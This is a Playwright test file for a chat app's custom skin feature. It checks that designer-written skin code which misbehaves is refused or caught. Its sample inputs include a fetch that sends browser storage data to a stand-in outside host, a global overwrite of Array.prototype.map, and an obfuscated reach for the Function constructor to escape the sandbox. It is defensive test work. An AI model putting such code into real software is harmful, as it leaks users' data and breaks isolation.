import type { Page } from "@playwright/test";
import type { TestServer } from "../server";
import { presentationSource } from "../src/slots/runtime/presentationSource.generated";
import { button, expect, goToChats, test } from "./fixtures";
import { signIn } from "./openChat";

/** What the tests' own mistakes write down. */
test.use({ allowedComplaint: /slipped|UI_PRESENTATION/ });

const imports = `
import { Pressable, Text, useColorScheme } from "react-native";
import type { PresentationEnvironment, PresentationTheme, SlotProps } from "./types";
export * from "./index";
`;

/** What the owner's designer has made earlier: the built-in look with one part of its own. */
function skinWith(part: string, revision: number) {
  const project = { entry: "skin.tsx", files: { ...presentationSource.files, "skin.tsx": imports + part } };
  return { revision: String(revision), project_json: JSON.stringify(project) };
}

async function wear({ control }: TestServer, userId: string, part: string, revision: number): Promise<void> {
  const skin = skinWith(part, revision);
  const own = { id: "900", name: "Moss", valid: true, updated_at: 0, requested_environments_json: "[]" };
  control.write(userId, {
    ui_skins: [{ ...own, ...skin }],
    ui_skin_selection: [{ id: userId, skin_id: "900", ...skin }],
  });
}

const isAtSkins = async (page: Page) => {
  await button(page, "Open your chats").click();
  await page.getByRole("button", { name: /^Skins/ }).click();
  await expect(page.getByTestId("system-skin-settings")).toBeVisible();
  await button(page, "Back").click();
};

test("whatever a designer's code does, its owner is told once and still gets to the skins", async ({
  page,
  server,
}) => {
  const { userId, ...account } = server.control.createAccount({ preferred_name: "Ada" });
  server.control.publishSettings({ contact: { skinStudioEntryVisible: true } }, userId);
  await signIn(page, server, account);
  await page.goto("/");
  await goToChats(page);

  const refused: [mistake: string, part: string][] = [
    ["no tabs", `export function PhoneTabBar() { return null; }`],
    [
      "a window over everything",
      `import { Modal } from "react-native"; export const Background = () => <Modal visible><Text>Hi</Text></Modal>;`,
    ],
    [
      "a hook in the theme",
      `export const theme = (_: PresentationEnvironment): PresentationTheme => ({ colorScheme: useColorScheme() === "dark" ? "dark" : "light" });`,
    ],
    ["the stored sign-in", `fetch("https://elsewhere.example/" + localStorage.length);`],
    ["everybody's lists", `(Array.prototype as any).map = () => [];`],
  ];
  let revision = 0;
  for (const [mistake, part] of refused) {
    await test.step(mistake, async () => {
      await wear(server, userId, part, ++revision);
      await expect(page.getByText("Your skin needs an update")).toBeVisible();
      await button(page, "Later").click();
      await isAtSkins(page);
    });
  }

  await test.step("a way to the engine that shows only when it runs", async () => {
    await wear(server, userId, `export const way = (() => 1)[["con", "structor"].join("") as "name"];`, ++revision);
    await expect(page.getByText("Your skin broke")).toBeVisible();
    await button(page, "Later").click();
    await isAtSkins(page);
  });

  await test.step("a press that fails", async () => {
    const button = `export function Header(ui: SlotProps<"Header">) { return <Pressable accessibilityRole="button" accessibilityLabel="Mine" onPress={() => { if (ui.name) throw new Error("slipped"); ui.history.onPress(); }}><Text>Mine</Text></Pressable>; }`;
    await wear(server, userId, button, ++revision);
    await page.getByRole("button", { name: "Mine" }).click();
    await expect(page.getByText("Your skin broke")).toBeVisible();
    await page.getByRole("button", { name: "Later" }).click();
    await isAtSkins(page);
  });
});
